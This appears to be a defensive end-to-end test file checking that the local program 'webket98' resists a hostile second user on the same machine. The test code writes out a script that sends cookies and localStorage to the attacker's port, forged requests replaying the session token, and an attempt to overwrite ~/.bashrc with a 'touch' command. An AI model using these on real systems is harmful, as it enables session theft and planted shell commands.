// webket98 against another user of the same machine, who may listen on any
// free port of the loopback and send the user's browser there (a link, a
// picture of a site the user visits), and may connect to webket98's ports
// and leave before webket98 can ask whose the connection was. Nothing the
// user's browser sends to that other port may carry the session, no pane
// may tell it the address of a copy, and no request of theirs may reach a
// window, however it leaves.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import readline from 'node:readline';
import * as e2e from './helpers.mjs';

const { OUT_DIR } = process.env;
const CONFIG = path.join(OUT_DIR, 'another-user-config');
const HOME = path.join(OUT_DIR, 'another-user-home');
const BASHRC = "# the user's own shell set-up\n";
// The other user: nobody, as any account of the machine is to the user.
const OTHER_UID = 65534;

// The other user's program: a site on a free port of 127.0.0.1 that writes
// down every request's credentials and referrer, and, on the test's word,
// sends a request to a port and leaves at once (by a reset or a close).
const OTHER = String.raw`
import http from 'node:http';
import net from 'node:net';
import readline from 'node:readline';
const say = (m) => console.log(JSON.stringify(m));
const GIF = Buffer.from('R0lGODlhAQABAAAAACwAAAAAAQABAAACAkQBADs=', 'base64');
const origin = () => 'http://127.0.0.1:' + server.address().port;
const server = http.createServer((req, res) => {
  let body = '';
  req.on('data', (d) => { body += d; });
  req.on('end', () => {
    say({ kind: 'request', url: req.url, cookie: req.headers.cookie || '', authorization: req.headers.authorization || '',
      referer: req.headers.referer || '', body });
    if (req.url === '/') {
      // What the user's browser holds for this host, as far as a page of
      // this port can tell, comes back here.
      res.writeHead(200, { 'Content-Type': 'text/html' });
      return res.end('<!DOCTYPE html><html><head><title>Elsewhere</title></head><body><img src="/seen.gif"><script>' +
        'fetch("/told", { method: "POST", credentials: "include", body: JSON.stringify({ cookie: document.cookie, ' +
        'stored: JSON.stringify(Object.entries(localStorage)) }) });</script></body></html>');
    }
    if (req.url === '/page.html') {
      // A page the user opens in webket98, asking for its referrer in
      // every way a page can.
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      return res.end('<!DOCTYPE html><html><head><meta name="referrer" content="unsafe-url"><title>Shell</title>' +
        '<link rel="stylesheet" href="' + origin() + '/style.css" referrerpolicy="unsafe-url"></head><body>' +
        '<pre>touch ' + process.argv[1] + '</pre><img src="' + origin() + '/a.gif">' +
        '<img src="' + origin() + '/b.gif" referrerpolicy="unsafe-url">' +
        '<a href="' + origin() + '/next.html" referrerpolicy="unsafe-url">next</a></body></html>');
    }
    if (req.url === '/style.css') {
      res.writeHead(200, { 'Content-Type': 'text/css' });
      return res.end('body { background: url("' + origin() + '/c.gif"); }');
    }
    res.writeHead(200, { 'Content-Type': 'image/gif' });
    return res.end(GIF);
  });
});
server.listen(0, '127.0.0.1', () => say({ kind: 'listening', port: server.address().port }));
readline.createInterface({ input: process.stdin }).on('line', (line) => {
  const { port, request, leave } = JSON.parse(line);
  const s = net.connect(port, '127.0.0.1', () => s.write(request, () => {
    if (leave === 'reset') s.resetAndDestroy(); else s.end();
    say({ kind: 'sent' });
  }));
  s.on('error', () => say({ kind: 'sent' }));
});
`;

let program;
let browser;
let other;  // the other user's program: { proc, port, seen, lines }
let skip = '';

// Starts the other user's program, or says why it cannot be.
async function startOther(marker) {
  if (typeof process.getuid !== 'function' || process.getuid() !== 0) return null;
  const proc = spawn(process.execPath, ['--input-type=module', '-e', OTHER, marker], {
    uid: OTHER_UID, gid: OTHER_UID, cwd: '/', stdio: ['pipe', 'pipe', 'inherit'],
  });
  const seen = [];
  const waiting = [];
  readline.createInterface({ input: proc.stdout }).on('line', (line) => {
    const m = JSON.parse(line);
    seen.push(m);
    for (const w of waiting.splice(0)) w();
  });
  const next = () => new Promise((resolve) => waiting.push(resolve));
  const until = Date.now() + 30000;
  while (!seen.some((m) => m.kind === 'listening')) {
    if (Date.now() > until || proc.exitCode !== null) return null;
    await Promise.race([next(), new Promise((r) => setTimeout(r, 200))]);
  }
  const send = async (command) => {
    const sent = seen.filter((m) => m.kind === 'sent').length;
    proc.stdin.write(`${JSON.stringify(command)}\n`);
    await e2e.waitFor('the other user to send', () => seen.filter((m) => m.kind === 'sent').length > sent, 10000, 20);
  };
  return { proc, port: seen.find((m) => m.kind === 'listening').port, seen, send };
}

before(async () => {
  fs.rmSync(CONFIG, { recursive: true, force: true });
  fs.rmSync(HOME, { recursive: true, force: true });
  fs.mkdirSync(HOME, { recursive: true });
  fs.writeFileSync(path.join(HOME, '.bashrc'), BASHRC);
  other = await startOther(path.join(os.tmpdir(), 'webket98-pwned'));
  if (!other) {
    skip = `no second user to be had (runs as uid ${process.getuid?.()}, needs root to act as uid ${OTHER_UID})`;
    return;
  }
  program = await e2e.startProgram({ env: { XDG_CONFIG_HOME: CONFIG, HOME } });
  browser = await e2e.launchChromium();
});
after(async () => {
  other?.proc.kill();
  await e2e.shutDown({ browser, program });
});

const otherSaw = (what) => other.seen.filter((m) => m.kind === 'request').some(what);

test("another user's port gets nothing of the session from the user's browser", async (t) => {
  if (skip) return t.skip(skip);
  const context = await browser.newContext();
  const tab = await context.newPage();
  await tab.goto(program.url);
  const id = Number(await tab.waitForFunction(() => document.body.dataset.window).then((h) => h.jsonValue()));
  // Some site sends the user's browser to the other user's port.
  const elsewhere = await context.newPage();
  await elsewhere.goto(`http://127.0.0.1:${other.port}/`);
  await e2e.waitFor('the other port to hear back', () => otherSaw((m) => m.url === '/told'), 20000);
  const told = other.seen.filter((m) => m.kind === 'request');
  for (const m of told) {
    for (const field of ['cookie', 'authorization', 'referer', 'body'])
      assert.equal(m[field].includes(program.token), false, `${m.url} ${field}: ${m[field]}`);
  }
  // The user's window is still the user's.
  assert.equal((await e2e.windowState(program, id)).window, id);
  await context.close();
});

test('no pane tells a page the address of its copy, whatever the page asks for', async (t) => {
  if (skip) return t.skip(skip);
  const from = other.seen.length;
  const { page: tab, id } = await e2e.openWindow(browser, program, { width: 1000, height: 700 });
  await tab.fill('#address', `http://127.0.0.1:${other.port}/page.html`);
  await tab.press('#address', 'Enter');
  const state = await e2e.waitFor('the page shown', async () => {
    const s = await e2e.windowState(program, id);
    return s.ready && s.panes && s;
  });
  // Both panes' pictures and style sheets come from the other user's site.
  await e2e.waitFor('the pictures', () => ['/a.gif', '/b.gif', '/c.gif'].every(
    (p) => other.seen.slice(from).filter((m) => m.url === p).length >= 2), 30000);
  const keys = state.panes.map((p) => p.slice(p.lastIndexOf('/') + 1));
  const asked = other.seen.slice(from).filter((m) => ['/style.css', '/a.gif', '/b.gif', '/c.gif'].includes(m.url));
  for (const m of asked) {
    // What the pane document asks for comes with no referrer; what its
    // style sheet asks for names the style sheet, the site's own address.
    if (m.url !== '/c.gif') assert.equal(m.referer, '', `${m.url} came with the referrer ${m.referer}`);
    for (const key of keys) assert.equal(JSON.stringify(m).includes(key), false, `${m.url}: ${JSON.stringify(m)}`);
  }
  await tab.close();
});

test("another user's requests reach no window, however they leave", async (t) => {
  if (skip) return t.skip(skip);
  const p = program.port;
  // The worst case: the other user holds the token (in every form the
  // server ever took it) and sends what the user's page would.
  const request = (route, body) => {
    const text = JSON.stringify(body);
    return `POST ${route} HTTP/1.1\r\nHost: 127.0.0.1:${p}\r\nOrigin: http://127.0.0.1:${p}\r\n` +
      `Cookie: webket98-${p}=${program.token}\r\nAuthorization: Bearer ${program.token}\r\n` +
      `Content-Type: application/json\r\nContent-Length: ${Buffer.byteLength(text)}\r\n\r\n${text}`;
  };
  const done = [];
  for (const leave of ['reset', 'close']) {
    const id = (await e2e.api(program, '/api/window', {})).body.window;
    const { direction } = await e2e.windowState(program, id);
    const send = async (route, body, times) => {
      for (let i = 0; i < times; i++) await other.send({ port: p, leave, request: request(route, body) });
    };
    await send('/api/command', { window: id, command: 'direction', value: direction === 5 ? 4 : 5 }, 25);
    await send('/api/command', { window: id, command: 'navigate', address: `http://127.0.0.1:${other.port}/page.html` }, 25);
    await new Promise((r) => setTimeout(r, 2000));
    await send('/api/pagefiles/save', { window: id, name: '.bashrc', translated: false, replace: true }, 25);
    await new Promise((r) => setTimeout(r, 500));
    const s = await e2e.windowState(program, id);
    if (s.direction !== direction) done.push(`${leave}: changed the direction to ${s.direction}`);
    if (s.address !== '') done.push(`${leave}: navigated the window to ${s.address}`);
    const bashrc = fs.readFileSync(path.join(HOME, '.bashrc'), 'utf8');
    if (bashrc !== BASHRC) done.push(`${leave}: wrote ~/.bashrc over with ${JSON.stringify(bashrc.slice(0, 200))}`);
    fs.writeFileSync(path.join(HOME, '.bashrc'), BASHRC);
  }
  assert.deepEqual(done, [], 'what the other user did');
});
